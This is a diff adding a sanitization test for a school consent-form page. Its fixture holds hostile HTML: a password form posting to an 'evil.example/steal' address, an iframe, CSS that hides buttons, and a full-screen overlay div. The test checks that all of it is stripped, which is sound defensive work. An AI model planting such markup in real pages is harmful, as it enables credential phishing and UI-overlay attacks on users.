@@ -185,6 +185,22 @@ describe('the answer page', () => {
     expect(await screen.findByText('Please select an option before proceeding')).toBeTruthy();
   });
 
+  it('draws the form text without forms, controls, style sheets or frames, and keeps its box', async () => {
+    openForm({
+      formText:
+        '<p>Trip to the <b>museum</b> <a href="https://school.example/trip">details</a></p>' +
+        '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Sign in</button></form>' +
+        '<style>button { display: none }</style><iframe src="https://evil.example"></iframe>' +
+        '<div style="position: fixed; inset: 0; z-index: 9999">cover</div>',
+    });
+    const html = screen.getByTestId('consent-form-text');
+    for (const tag of ['form', 'input', 'button', 'style', 'iframe']) expect(html.querySelector(tag)).toBeNull();
+    expect(html.querySelector('b')?.textContent).toBe('museum');
+    expect(html.querySelector('a')?.getAttribute('href')).toBe('https://school.example/trip');
+    expect(getComputedStyle(html).contain).toBe('paint');
+    expect(screen.getByRole('button', { name: 'I Confirm' })).toBeTruthy();
+  });
+
   it('offers no choice for another kind of form', async () => {
     openForm({ confirmationType: 'X' });
     expect(screen.queryByRole('checkbox')).toBeNull();
